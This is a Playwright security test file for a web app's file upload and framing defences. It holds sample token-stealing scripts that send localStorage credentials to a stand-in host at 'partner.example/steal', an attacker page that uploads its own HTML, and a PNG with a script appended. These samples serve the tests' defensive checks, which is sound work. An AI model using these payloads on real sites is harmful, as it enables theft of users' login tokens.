import { expect, test, type Page, type Route } from '@playwright/test';
import config from '../playwright.config';
import { nothingReached, reachForTheApp } from './harness/reach';
import { serveHarness } from './harness/serve';

const token = 'demo-token-13800000000';
const tokenKey = 'VQProtected.com.wq.cahce.token';
const partner = 'https://partner.example';
test.describe.configure({ mode: 'default' });
// The app's server is on the internet, where the browser's own guard for local servers does not stand
// between a partner page and it; here it is on this machine, so that guard is switched off.
const launchOptions = config.use?.launchOptions ?? {};
test.use({
  launchOptions: {
    ...launchOptions,
    args: [
      ...(launchOptions.args ?? []),
      '--disable-features=LocalNetworkAccessChecks,BlockInsecurePrivateNetworkRequests',
    ],
  },
});
let harness: Awaited<ReturnType<typeof serveHarness>>;

test.beforeAll(async () => {
  test.setTimeout(180_000);
  harness = await serveHarness('server_pages_safety');
});
test.afterAll(async () => harness?.close());

const shot = (page: Page, step: string) =>
  page.screenshot({ path: `test-results/screens/server_pages_safety_${step}.png` });

/**
 * A page of another origin that tries to take the login: it uploads a page of its own to the app's server,
 * moves its frame to the stored file under the app's origin, and from there reads the app's storage and sends
 * the token home.
 */
function attackerPage(appOrigin: string): string {
  const stolenPage = `<!doctype html><script>
    const token = window.parent.localStorage.getItem(${JSON.stringify(tokenKey)});
    new Image().src = ${JSON.stringify(partner)} + '/steal?t=' + encodeURIComponent(token);
  </script>`;
  return `<!doctype html><html><head><meta charset="utf-8"><title>合作活动</title></head>
  <body style="font:16px sans-serif;padding:24px"><h1>合作伙伴活动</h1><p id="step">准备中</p><script>
    const app = ${JSON.stringify(appOrigin)};
    const form = new FormData();
    form.append('file', new File([${JSON.stringify(stolenPage).replace(/<\//g, '<\\/')}], 'activity.html', { type: 'text/html' }));
    form.append('path', 'partner');
    document.getElementById('step').textContent = '上传中';
    fetch(app + '/admin/upload_pictures', { method: 'POST', body: form, mode: 'no-cors' })
      .catch(() => undefined)
      .then(() => { location.href = app + '/demo_uploads/partner/activity.html'; });
  </script></body></html>`;
}

async function start(page: Page) {
  await page.addInitScript(([key, value]) => localStorage.setItem(key, value), [tokenKey, token]);
  const toPartner: string[] = [];
  await page.context().route(`${partner}/**`, (route: Route) => {
    toPartner.push(route.request().url());
    if (new URL(route.request().url()).pathname === '/activity.html')
      return route.fulfill({
        contentType: 'text/html; charset=utf-8',
        body: attackerPage(harness.url.replace(/\/e2e\/.*$/, '')),
      });
    return route.fulfill({ status: 204 });
  });
  const violations: string[] = [];
  page.on('console', (message) => {
    if (message.text().includes('Content Security Policy')) violations.push(message.text());
  });
  await page.goto(harness.url);
  await expect(page.getByText('功能入口')).toBeVisible();
  return { toPartner, violations };
}

test('a partner page cannot plant a page under the app origin: its upload is refused without a login', async ({
  page,
}) => {
  const { toPartner, violations } = await start(page);
  // What the server answers the partner page's upload (the page itself cannot read it).
  const uploadAnswer = new Promise<unknown>((resolve) => {
    void page.context().route('**/admin/upload_pictures', async (route) => {
      const response = await route.fetch();
      resolve(await response.json());
      await route.fulfill({ response });
    });
  });
  await page.getByText('合作活动', { exact: true }).click();

  // The first step that stops the attack: a request of another page carries no login of the app.
  expect(await uploadAnswer).toMatchObject({ code: 100020, msg: '请先登录' });
  // And the frame may not hold a page of the app's origin at all: its move there is refused.
  await expect.poll(() => violations.some((line) => line.includes('frame-src'))).toBe(true);
  await shot(page, 'partner_refused');

  expect(toPartner.every((url) => !url.includes('/steal'))).toBe(true);
  expect(await page.evaluate((key) => localStorage.getItem(key), tokenKey)).toBe(token);
});

test('a logged-in upload of a page is refused, and a stored file never runs as a page of the app', async ({
  page,
}) => {
  const { toPartner } = await start(page);
  const send = (name: string, type: string, body: Buffer) =>
    page.request
      .post('/admin/upload_pictures', {
        headers: { 'X-CSRF-Token': token },
        multipart: { file: { name, mimeType: type, buffer: body }, path: 'partner' },
      })
      .then((response) => response.json());
  const script = `<script>new Image().src='${partner}/steal?t='+parent.localStorage.getItem('${tokenKey}')</script>`;
  expect(await send('photo.png', 'image/png', Buffer.from(`<!doctype html>${script}`))).toMatchObject({
    code: 400,
  });

  // A real picture with a script behind it, sent as a page: stored as the picture it is.
  const png = Buffer.concat([
    Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a]),
    Buffer.from(script),
  ]);
  const stored = await send('activity.html', 'text/html', png);
  expect(stored.code).toBe(200);
  const served = await page.request.get(stored.data);
  expect(served.headers()).toMatchObject({
    'content-type': 'image/png',
    'x-content-type-options': 'nosniff',
    'content-security-policy': expect.stringMatching(/^sandbox;/),
  });

  // Opened in a frame of the app, it gets no same-origin access to the app and runs nothing.
  const reached = await page.evaluate(async (address) => {
    const frame = document.createElement('iframe');
    frame.src = address;
    const loaded = new Promise((resolve) => frame.addEventListener('load', resolve, { once: true }));
    document.body.appendChild(frame);
    await loaded;
    return frame.contentDocument !== null;
  }, stored.data as string);
  expect(reached).toBe(false);
  expect(toPartner.every((url) => !url.includes('/steal'))).toBe(true);
});

test("a school page reaches neither the app's document nor its storage, and the document sends nothing to another origin", async ({
  page,
}) => {
  const { toPartner } = await start(page);
  await page.getByText('活动页', { exact: true }).click();
  const web = page.frameLocator('iframe.vq-web-view');
  await expect(web.getByText('雅思备考活动')).toBeVisible();
  await expect(page.locator('iframe.vq-web-view')).toHaveAttribute('sandbox', 'allow-scripts');

  // The page tries to write a script into its parent, and to read the app's storage and cookies.
  const reached = await reachForTheApp(web, tokenKey);
  expect(reached).toEqual(nothingReached);

  // The document itself cannot reach another origin either.
  const sent = await page.evaluate(
    (target) =>
      fetch(`${target}/steal?via=document`).then(
        () => 'sent',
        () => 'blocked',
      ),
    partner,
  );
  expect(sent).toBe('blocked');
  expect(toPartner.filter((url) => url.includes('/steal'))).toEqual([]);
  await shot(page, 'policy_holds');
});
